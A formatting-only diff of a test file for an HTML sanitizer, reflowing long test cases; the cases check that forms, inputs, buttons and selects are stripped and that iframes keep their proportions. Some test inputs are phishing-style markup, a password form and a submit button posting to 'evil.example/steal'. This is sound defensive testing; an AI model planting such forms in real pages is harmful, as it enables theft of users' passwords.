@@ -80,7 +80,11 @@ describe('sanitizeHtml', () => {
   });
 
   it.each([
-    ['a form that posts to another site', '<form action="https://evil.example/steal" method="post">รหัสผ่าน</form>', 'form'],
+    [
+      'a form that posts to another site',
+      '<form action="https://evil.example/steal" method="post">รหัสผ่าน</form>',
+      'form',
+    ],
     ['a text field', '<p>รหัสผ่าน <input name="password" type="password"></p>', 'input'],
     ['a button that submits', '<button formaction="https://evil.example/steal">ส่ง</button>', 'button'],
     ['a list to choose from', '<select name="school"><option>ก</option></select>', 'select'],
@@ -97,12 +101,18 @@ describe('sanitizeHtml', () => {
 
   it.each([
     ['a size in pixels', 'width="560" height="315"', 'aspect-ratio: 560 / 315; height: auto;'],
-    ['a size and a style of its own, which wins', 'width="640" height="360" style="height: 200px"', 'aspect-ratio: 640 / 360; height: auto; height: 200px'],
+    [
+      'a size and a style of its own, which wins',
+      'width="640" height="360" style="height: 200px"',
+      'aspect-ratio: 640 / 360; height: auto; height: 200px',
+    ],
     ['a width in per cent', 'width="100%" height="315"', null],
     ['no height', 'width="560"', null],
     ['a zero height', 'width="560" height="0"', null],
   ])('shapes a frame with %s to keep its proportions when narrowed', (_case, attributes, style) => {
-    const frame = clean(`<iframe src="https://www.youtube.com/embed/abc" ${attributes}></iframe>`).querySelector('iframe');
+    const frame = clean(`<iframe src="https://www.youtube.com/embed/abc" ${attributes}></iframe>`).querySelector(
+      'iframe',
+    );
 
     expect(frame?.getAttribute('style')).toBe(style);
   });
